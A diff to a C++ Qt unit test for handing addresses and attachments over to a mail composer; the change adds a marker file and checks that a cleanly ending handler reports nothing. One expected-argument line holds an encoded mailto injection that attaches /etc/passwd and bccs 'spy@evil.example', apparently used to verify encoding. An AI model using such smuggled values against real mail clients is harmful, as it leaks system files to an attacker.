@@ -189,7 +189,8 @@ protected:
 // composer still open froze the window.
 TEST_F(MailHandover, handedOverAtOnceAndAddressesArriveEncoded)
 {
-    handler("exec sleep 3");
+    const QString ended = bin.filePath("ended");
+    handler("sleep 3; touch \"" + ended + "\"");
     const QString attachment = fx.dir() + "offre 12.pdf";
     QFile(attachment).open(QIODevice::WriteOnly);
     QElapsedTimer t;
@@ -205,6 +206,14 @@ TEST_F(MailHandover, handedOverAtOnceAndAddressesArriveEncoded)
               (QStringList{"--utf8", "--attach", attachment,
                            "mailto:client@example.com%3Fattach%3D%2Fetc%2Fpasswd%26bcc%3Dspy@evil.example,b@c.be"
                            "?subject=Offre"}));
+    EXPECT_TRUE(messages.isEmpty());
+
+    // A handler that ends well is not said, and its watcher goes with it.
+    ASSERT_TRUE(waitFor([&] { return QFile::exists(ended); }));
+    QElapsedTimer settle;
+    settle.start();
+    waitFor([&] { return settle.elapsed() > 500; });
+    QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
     EXPECT_TRUE(messages.isEmpty());
 }
 
